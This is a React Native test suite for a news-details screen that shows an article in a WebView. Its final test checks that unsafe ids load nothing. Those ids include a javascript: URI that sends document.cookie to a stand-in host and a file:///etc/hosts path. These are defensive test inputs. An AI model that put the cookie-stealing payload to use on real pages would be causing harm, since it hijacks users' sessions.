import { act, fireEvent, screen } from '@testing-library/react-native';

import { fakeAds } from '../../test/fakes/ads';
import { lastWebView } from '../../test/fakes/webView';
import { renderScreen } from '../../test/render';
import { COLORS } from '../ui/colors';
import { NewsDetails } from './NewsDetails';

const STORY = {
  title: 'Kestrelia chase down 287 at Arvendale to reach the final with an over to spare',
  id: 'https://news.example.com/story/287',
};

const open = (item: object) =>
  renderScreen(NewsDetails, { name: 'NewsDetails', params: { item }, withPrevious: true });

const overlay = () => screen.queryByLabelText('Loading');

describe('NewsDetails', () => {
  it('shows the headline on one line, the back icon and the page, under the spinner', () => {
    open(STORY);
    const title = screen.getByRole('header', { name: STORY.title });
    expect(title).toHaveProp('numberOfLines', 1);
    expect(screen.getByRole('button', { name: 'Back' })).toBeOnTheScreen();
    expect(lastWebView().requestedUri).toBe(STORY.id);
    expect(lastWebView().title).toBe(STORY.title);
    expect(screen.getByText(`Web page ${STORY.id}`)).toBeOnTheScreen();
    expect(overlay()).toHaveProp('color', COLORS.LOADING_COLOR);
    expect(fakeAds.banners).toHaveLength(0);
  });

  it('drops the overlay at the first finished page and never shows it again', () => {
    open(STORY);
    const view = lastWebView();
    expect(overlay()).toBeOnTheScreen();

    act(() => view.finishLoad());
    expect(overlay()).toBeNull();

    act(() => view.followLink('https://news.example.com/story/288'));
    act(() => view.followLink('https://news.example.com/story/289'));
    expect(screen.getByText('Web page https://news.example.com/story/289')).toBeOnTheScreen();
    expect(overlay()).toBeNull();
  });

  it('goes back to the list in one step after links were followed inside the page', () => {
    const { navigation } = open(STORY);
    const view = lastWebView();
    act(() => view.finishLoad());
    act(() => view.followLink('https://news.example.com/story/288'));
    act(() => view.followLink('https://news.example.com/story/289'));

    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(navigation.getCurrentRoute()?.name).toBe('Previous');
  });

  it('draws a header without a title, with the back icon, for an item without one', () => {
    const { navigation } = open({ id: STORY.id });
    expect(screen.getByRole('header')).toHaveTextContent('');
    fireEvent.press(screen.getByRole('button', { name: 'Back' }));
    expect(navigation.getCurrentRoute()?.name).toBe('Previous');
  });

  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'file:///etc/hosts',
    'intent://pay/#Intent;scheme=upi;end',
    '/articles/relative.html',
    undefined,
  ])('loads nothing for the id %j', (id) => {
    open({ title: 'Suspicious', id });
    expect(lastWebView().requestedUri).toBeUndefined();
    expect(screen.queryByText(/^Web page/)).toBeNull();
  });
});
